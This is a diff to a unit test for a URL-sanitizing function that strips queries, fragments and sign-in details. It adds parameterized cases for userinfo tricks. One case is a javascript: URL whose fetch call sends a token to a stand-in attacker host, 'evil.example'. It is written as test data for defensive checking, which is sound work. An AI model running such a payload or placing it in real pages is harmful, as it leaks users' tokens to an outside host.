@@ -32,9 +32,16 @@ describe('web addresses and their origin', () => {
     }
   });
 
-  it('cuts the query and the fragment', () => {
-    expect(withoutQueryAndFragment('https://a.example/p?token=x#y')).toBe('https://a.example/p');
-    expect(withoutQueryAndFragment('https://a.example/p#y?z')).toBe('https://a.example/p');
+  it.each([
+    ['https://a.example/p?token=x#y', 'https://a.example/p'],
+    ['https://a.example/p#y?z', 'https://a.example/p'],
+    ['https://parent:secret@a.example/p?x=1', 'https://a.example/p'],
+    ['HTTP://a.example@b@evil.example:8080', 'HTTP://evil.example:8080'],
+    ['https://a.example/p/@name', 'https://a.example/p/@name'],
+    ['https://a.example?to=b@c.example', 'https://a.example'],
+    ['javascript:fetch("//evil.example/"+token)', 'javascript:fetch("//evil.example/"+token)'],
+  ])('cuts query, fragment and sign-in details off %j', (address, reported) => {
+    expect(withoutQueryAndFragment(address)).toBe(reported);
   });
 });
 
